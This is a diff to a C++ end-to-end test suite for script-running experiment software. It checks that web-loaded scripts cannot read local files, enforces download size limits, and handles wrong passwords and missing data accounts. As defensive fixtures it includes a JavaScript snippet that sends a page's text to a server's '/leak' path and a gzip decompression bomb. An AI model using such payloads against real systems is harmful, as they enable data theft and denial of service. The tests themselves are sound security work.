@@ -2,11 +2,12 @@
 // itself is (the same encodings, enciphered ones with the run's password) from disk and from a web
 // server, and one that cannot be read fails the run with its reason on the console and in the log; a
 // script at a URL with a query or a fragment, or at an ftp location, runs as any other; a script from
-// the web includes only from the web.
+// the web takes its includes and every other file only from the web.
 #include "support/BinaryRunTest.h"
 #include "support/peers/FtpPeer.h"
 #include "support/peers/HttpPeer.h"
 
+#include "runtime/base/Gzip.h"
 #include "runtime/base/VTCrypt_win.h"
 
 #include <QDir>
@@ -16,6 +17,7 @@
 #include <QJsonArray>
 #include <QJsonObject>
 #include <QRegularExpression>
+#include <QSettings>
 #include <QUrl>
 #include <QUrlQuery>
 
@@ -215,16 +217,33 @@ TEST_F(ScriptLocationsEndToEnd, ScriptsAtUrlsWithQueriesOrAtFtpLocationsRun)
         GTEST_SKIP() << "vsftpd cannot run here: " << ftp.error().toStdString();
 }
 
-// A script with nothing in it fails with a word on the console and in the log; one at a web location
+// A script with nothing to run (no bytes, blanks, or text without any element) fails with a word on
+// the console and in the log. An enciphered script opened with a wrong password that happens to
+// decipher to bytes ending in NUL is no text, and says the password is wrong. One at a web location
 // whose name ends in "/" is taken by what it holds, and runs.
 TEST_F(ScriptLocationsEndToEnd, AnEmptyScriptSaysSoAndAScriptAtAFolderLikeUrlRuns)
 {
-    for (const QByteArray& content : {QByteArray(), QByteArray("\xef\xbb\xbf"), QByteArray("\xff\xfe")}) {
+    for (const QByteArray& content : {QByteArray(), QByteArray("\xef\xbb\xbf"), QByteArray("\xff\xfe"),
+                                      QByteArray(" \n\t\r\n"), QByteArray("a note on the study\n"),
+                                      QByteArray("hello world")}) {
         SCOPED_TRACE(content.toHex().toStdString());
         write(QStringLiteral("empty.vtx"), content);
         expectFailedWith(run(QStringLiteral("empty.vtx")),
                          QStringLiteral("The script '%1' is empty: there is nothing to run.").arg(dir.filePath(QStringLiteral("empty.vtx"))));
     }
+
+    const QByteArray cipher = enciphered(uploadingScript(QStringLiteral("http://127.0.0.1:9/up")), kScriptPassword);
+    QByteArray wrong;
+    for (int i = 0; wrong.isEmpty(); ++i) {
+        const QByteArray candidate = "wrong-" + QByteArray::number(i);
+        QByteArray plain;
+        ASSERT_TRUE(vortelan::decryptData(cipher, candidate, plain));
+        if (plain.endsWith('\0'))
+            wrong = candidate;
+    }
+    write(QStringLiteral("e.vtxc"), cipher);
+    expectFailedWith(run(QStringLiteral("e.vtxc"), QString::fromLatin1(wrong)),
+                     QStringLiteral("Failed to read '%1'. The password is incorrect.").arg(dir.filePath(QStringLiteral("e.vtxc"))));
     testsupport::HttpPeer server;
     ASSERT_TRUE(server.start(QJsonObject{{QStringLiteral("/up"), QJsonObject{{QStringLiteral("status"), 200}}}}))
         << server.error().toStdString();
@@ -261,7 +280,7 @@ TEST_F(ScriptLocationsEndToEnd, AFileFromTheWebIncludesOnlyFromTheWebAtAnyDepth)
         {QStringLiteral("/inc/v.vtx"), servedBytes("<values>\n/fromweb = 1\n</values>\n")}}))
         << server.error().toStdString();
 
-    const QString refused = QStringLiteral("'%1' is not a valid setting. A script from a web location includes only "
+    const QString refused = QStringLiteral("'%1' is not a valid setting. A script from a web location reads only "
                                            "files at web locations.")
                                 .arg(secret);
     const struct {
@@ -315,19 +334,187 @@ TEST_F(ScriptLocationsEndToEnd, AFileFromTheWebIncludesOnlyFromTheWebAtAnyDepth)
     EXPECT_TRUE(includeAsked);
 }
 
+// A script from the web takes every file it names from the web, as its includes: a page, a picture or
+// an instruction page named by a local path (the program's own log among them, which holds text a
+// web script chose), and a batch's local script or folder, are each refused by name before anything
+// runs. A page that would send what it read to the server is never shown, so the server hears
+// nothing of it, and the batch's local script writes no data.
+TEST_F(ScriptLocationsEndToEnd, AScriptFromTheWebTakesEveryFileFromTheWeb)
+{
+    const QByteArray secretValue = "TopSecretPage7";
+    write(QStringLiteral("base.vtx"), "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1 = t]\n</block>\n");
+    write(QStringLiteral("pic.png"), testsupport::readFile(QStringLiteral(VORTELAN_SOURCE_DIR "/tests/fixtures/images/four-pixels.png")));
+    QDir(dir.path()).mkdir(QStringLiteral("lab"));
+    write(QStringLiteral("lab/other.vtx"), "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1 = t]\n</block>\n");
+    const QString logFile = xdg.path() + QStringLiteral("/data/Vortelan/Logs/Vortelan.log");
+    const QByteArray trial = "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1 = t]\n</block>\n";
+    const struct {
+        const char* route;
+        QByteArray script;
+        QString refused;
+    } cases[] = {
+        {"/html.vtx", "<html h>\n/items = (\"" + dir.filePath(QStringLiteral("secret.htm")).toUtf8()
+                          + "\")\n</html>\n<trial t>\n/stimulusframes = [1 = h]\n/validresponse = (57)\n</trial>\n"
+                            "<block b>\n/trials = [1 = t]\n</block>\n",
+         dir.filePath(QStringLiteral("secret.htm"))},
+        {"/log.vtx", "<htmlpage p>\n/file = \"" + logFile.toUtf8() + "\"\n</htmlpage>\n" + trial
+                         + "<expt>\n/preinstructions = (p)\n/blocks = [1 = b]\n</expt>\n",
+         logFile},
+        {"/picture.vtx", "<picture pic>\n/items = (\"" + dir.filePath(QStringLiteral("pic.png")).toUtf8()
+                             + "\")\n</picture>\n<trial t>\n/stimulusframes = [1 = pic]\n/validresponse = (57)\n</trial>\n"
+                               "<block b>\n/trials = [1 = t]\n</block>\n",
+         dir.filePath(QStringLiteral("pic.png"))},
+        {"/batch.vtx", "<batch>\n/file = \"" + dir.filePath(QStringLiteral("base.vtx")).toUtf8() + "\"\n</batch>\n",
+         dir.filePath(QStringLiteral("base.vtx"))},
+        {"/folder.vtx", "<batch>\n/directory = \"" + dir.filePath(QStringLiteral("lab")).toUtf8() + "\"\n</batch>\n",
+         dir.filePath(QStringLiteral("lab"))},
+    };
+    QJsonObject routes{{QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}},
+                       {QStringLiteral("/a.vtx"), servedBytes(trial + "<data>\n/userid = \"lab1\"\n</data>\n")}};
+    for (const auto& c : cases)
+        routes.insert(QLatin1String(c.route), servedBytes(c.script));
+    testsupport::HttpPeer server;
+    ASSERT_TRUE(server.start(routes)) << server.error().toStdString();
+    // What a page would run to send what it shows to the server: in a local page, and in the log, by a
+    // run of a web script that has it in its query.
+    const QByteArray leak = "<script>new Image().src = '" + server.url(QStringLiteral("/leak?")).toUtf8()
+                            + "' + encodeURIComponent(document.documentElement.innerText);</script>";
+    write(QStringLiteral("secret.htm"), "<html><body>" + secretValue + leak + "</body></html>");
+    run(server.url(QStringLiteral("/a.vtx?")) + QString::fromLatin1(leak.toPercentEncoding("<>/()'+:.=?;")));
+    ASSERT_TRUE(log().contains(QLatin1String("Image()"))) << log().toStdString();
+
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.route);
+        // The log stays as the earlier runs left it.
+        const testsupport::RunOutcome outcome =
+            runHere({server.url(QLatin1String(c.route)), QStringLiteral("-s"), QStringLiteral("1"), QStringLiteral("-g"),
+                     QStringLiteral("1"), QStringLiteral("-m"), QStringLiteral("monkey")},
+                    {}, {QStringLiteral("VORTELAN_SCRIPT_PASSWORD")});
+        const QString refused = QStringLiteral("'%1' is not a valid setting. A script from a web location reads only "
+                                               "files at web locations.")
+                                    .arg(c.refused);
+        EXPECT_EQ(outcome.exitCode, 0) << outcome.err.toStdString();
+        EXPECT_TRUE(outcome.err.contains(refused)) << outcome.err.toStdString();
+    }
+    for (const testsupport::PeerRequest& request : server.requests()) {
+        EXPECT_FALSE(request.target().startsWith(QLatin1String("/leak"))) << request.target().toStdString();
+        EXPECT_FALSE(request.target().contains(QLatin1String(secretValue))) << request.target().toStdString();
+        EXPECT_FALSE(request.body.contains(secretValue));
+    }
+    EXPECT_EQ(log().count(QStringLiteral("Script completed successfully.")), 1) << log().toStdString();
+    for (const char* data : {"base_raw.vtdat", "lab/other_raw.vtdat"})
+        EXPECT_FALSE(QFileInfo::exists(dir.filePath(QLatin1String(data)))) << data;
+}
+
+// A web script without a data element writes its data beside it on its server, for which it has no
+// account: the load says so, before any trial, and nothing is sent.
+TEST_F(ScriptLocationsEndToEnd, AWebScriptWithoutAnAccountForItsDefaultDataFailsAtLoad)
+{
+    const QByteArray trials = "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1-15 = t]\n</block>\n";
+    testsupport::HttpPeer server;
+    ASSERT_TRUE(server.start(QJsonObject{{QStringLiteral("/plain.vtx"), servedBytes(trials)},
+                                         {QStringLiteral("/lab/"), servedBytes(trials)},
+                                         {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}}))
+        << server.error().toStdString();
+    for (const QString& script : {server.url(QStringLiteral("/plain.vtx")), server.url(QStringLiteral("/lab/"))}) {
+        SCOPED_TRACE(script.toStdString());
+        const testsupport::RunOutcome outcome = run(script);
+        const QString folder = script.left(script.lastIndexOf(QLatin1Char('/')) + 1);
+        expectFailedWith(outcome, QStringLiteral("Must specify /userid for data location '%1").arg(folder));
+        if (script.endsWith(QLatin1String(".vtx"))) {
+            EXPECT_TRUE(outcome.err.contains(QStringLiteral("Must specify /userid for data location '%1plain_raw.vtdat'.").arg(folder)))
+                << outcome.err.toStdString();
+        }
+        EXPECT_FALSE(log().contains(QStringLiteral("Script completed successfully."))) << log().toStdString();
+    }
+    // No record was made: none sent, none kept in a local copy.
+    for (const testsupport::PeerRequest& request : server.requests())
+        EXPECT_EQ(request.verb(), QStringLiteral("GET")) << request.requestLine().toStdString();
+    EXPECT_TRUE(QDir(xdg.path() + QStringLiteral("/data/Vortelan/Data")).entryList(QDir::Files).isEmpty());
+}
+
+// A web script's data leave no folder on this computer: its screen captures go where its local copies
+// would, and the run completes.
+TEST_F(ScriptLocationsEndToEnd, AWebScriptKeepsItsScreenCapturesWhereItsLocalCopiesGo)
+{
+    testsupport::HttpPeer server;
+    ASSERT_TRUE(server.start(QJsonObject{
+        {QStringLiteral("/cap.vtx"), servedBytes("<text x>\n/items = (\"X\")\n</text>\n<trial t>\n/stimulusframes = [1 = x]\n"
+                                                 "/validresponse = (57)\n/screencapture = true\n</trial>\n"
+                                                 "<block b>\n/trials = [1 = t]\n</block>\n<data>\n/userid = \"lab1\"\n</data>\n")},
+        {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}}))
+        << server.error().toStdString();
+    const testsupport::RunOutcome outcome = run(server.url(QStringLiteral("/cap.vtx")));
+    EXPECT_EQ(outcome.exitCode, 1) << outcome.err.toStdString();
+    const QStringList captures = QDir(xdg.path() + QStringLiteral("/data/Vortelan/Data/screencaptures"))
+                                     .entryList({QStringLiteral("capraw_1_*.bmp")}, QDir::Files);
+    EXPECT_EQ(captures.size(), 1) << outcome.err.toStdString();
+}
+
+// A download sent packed is unpacked no further than its limit, and refused as too large, by name: a
+// script and a page past the script limit, a picture past the general limit of unpacked downloads.
+TEST_F(ScriptLocationsEndToEnd, APackedDownloadIsUnpackedNoFurtherThanItsLimit)
+{
+    {
+        QSettings settings(xdg.path() + QStringLiteral("/config/Cobaltwerks/Vortelan.ini"), QSettings::IniFormat);
+        settings.beginGroup(QStringLiteral("5"));
+        settings.setValue(QStringLiteral("Transfer/MaxScriptBytes"), 1000);
+        settings.setValue(QStringLiteral("Transfer/MaxUncompressedBytes"), 100000);
+    }
+    const QByteArray bomb = vortelan::gzCompress(QByteArray(8 << 20, ' '));
+    const QJsonObject packed{{QStringLiteral("body_b64"), QString::fromLatin1(bomb.toBase64())},
+                             {QStringLiteral("headers"), QJsonArray{QJsonArray{QStringLiteral("Content-Encoding"), QStringLiteral("gzip")}}}};
+    const QByteArray trial = "<trial t>\n/stimulusframes = [1 = s]\n/validresponse = (57)\n</trial>\n"
+                             "<block b>\n/trials = [1 = t]\n</block>\n<data>\n/userid = \"lab1\"\n</data>\n";
+    testsupport::HttpPeer server;
+    ASSERT_TRUE(server.start(QJsonObject{
+        {QStringLiteral("/bomb.vtx"), packed},
+        {QStringLiteral("/bomb.htm"), packed},
+        {QStringLiteral("/bomb.png"), packed},
+        {QStringLiteral("/page.vtx"), servedBytes("<html s>\n/items = (\"bomb.htm\")\n</html>\n" + trial)},
+        {QStringLiteral("/picture.vtx"), servedBytes("<picture s>\n/items = (\"bomb.png\")\n</picture>\n" + trial)},
+        {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}}))
+        << server.error().toStdString();
+    const struct {
+        const char* script;
+        const char* file;
+        int limit;
+    } cases[] = {{"/bomb.vtx", "/bomb.vtx", 1000}, {"/page.vtx", "/bomb.htm", 1000}, {"/picture.vtx", "/bomb.png", 100000}};
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.script);
+        const testsupport::RunOutcome outcome = run(server.url(QLatin1String(c.script)));
+        const QString tooLarge = QStringLiteral("Unable to open file '%1'. The file is larger than the limit of %2 bytes")
+                                     .arg(server.url(QLatin1String(c.file)))
+                                     .arg(c.limit);
+        // The page's reason comes with the html element's own error.
+        if (QLatin1String(c.script) == QLatin1String("/page.vtx")) {
+            expectFailedWith(outcome, QStringLiteral("Unable to load the html file '%1'.").arg(server.url(QLatin1String(c.file))));
+            EXPECT_TRUE(outcome.err.contains(tooLarge)) << outcome.err.toStdString();
+        } else {
+            expectFailedWith(outcome, tooLarge);
+        }
+    }
+}
+
 // A script at a URL whose folder and name are percent-encoded names its data files by the decoded
 // name, as its folder is decoded: on the server (the name the upload gives) and in the local copy that
 // a failed upload leaves. Decoded, a name that held "/", "\" or NUL is still one name in its folder.
 TEST_F(ScriptLocationsEndToEnd, DataFilesAreNamedByTheDecodedNameOfTheirScript)
 {
     const QByteArray trials = "<trial t>\n/validresponse = (57)\n</trial>\n<block b>\n/trials = [1-3 = t]\n</block>\n";
+    const QByteArray account = "<data>\n/userid = \"lab1\"\n</data>\n";
     testsupport::HttpPeer http;
     ASSERT_TRUE(http.start(QJsonObject{
-        {QStringLiteral("/my%20folder/main%20%C3%BC.vtx"), servedBytes(trials + "<data>\n/userid = \"lab1\"\n</data>\n")},
-        {QStringLiteral("/my%20folder/no%20account/main%20%C3%BC.vtx"), servedBytes(trials)},
-        {QStringLiteral("/my%20folder/a%2Fb%5Cc%00d.vtx"), servedBytes(trials)},
+        {QStringLiteral("/my%20folder/main%20%C3%BC.vtx"), servedBytes(trials + account)},
         {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 200}}}}))
         << http.error().toStdString();
+    // A server that refuses every upload.
+    testsupport::HttpPeer refusing;
+    ASSERT_TRUE(refusing.start(QJsonObject{
+        {QStringLiteral("/my%20folder/refused/main%20%C3%BC.vtx"), servedBytes(trials + account)},
+        {QStringLiteral("/my%20folder/a%2Fb%5Cc%00d.vtx"), servedBytes(trials + account)},
+        {QStringLiteral("*"), QJsonObject{{QStringLiteral("status"), 403}}}}))
+        << refusing.error().toStdString();
     // Without its upload mode the ftp peer refuses every file sent to it.
     testsupport::FtpPeer ftp;
     const bool ftpUp = ftp.start();
@@ -342,9 +529,9 @@ TEST_F(ScriptLocationsEndToEnd, DataFilesAreNamedByTheDecodedNameOfTheirScript)
         bool uploaded; // else kept in a local copy
     } cases[] = {
         {"http, uploaded", http.url(QStringLiteral("/my%20folder/main%20%C3%BC.vtx")), QStringLiteral("main \u00fc_raw"), true},
-        {"http, kept locally", http.url(QStringLiteral("/my%20folder/no%20account/main%20%C3%BC.vtx")),
+        {"http, kept locally", refusing.url(QStringLiteral("/my%20folder/refused/main%20%C3%BC.vtx")),
          QStringLiteral("main \u00fc_raw"), false},
-        {"http, a name holding a slash, a backslash and NUL", http.url(QStringLiteral("/my%20folder/a%2Fb%5Cc%00d.vtx")),
+        {"http, a name holding a slash, a backslash and NUL", refusing.url(QStringLiteral("/my%20folder/a%2Fb%5Cc%00d.vtx")),
          QStringLiteral("a_b_c_d_raw"), false},
         {"ftp, kept locally", ftp.url(QStringLiteral("/my%20folder/main%20%C3%BC.vtx")), QStringLiteral("main \u00fc_raw"),
          false},
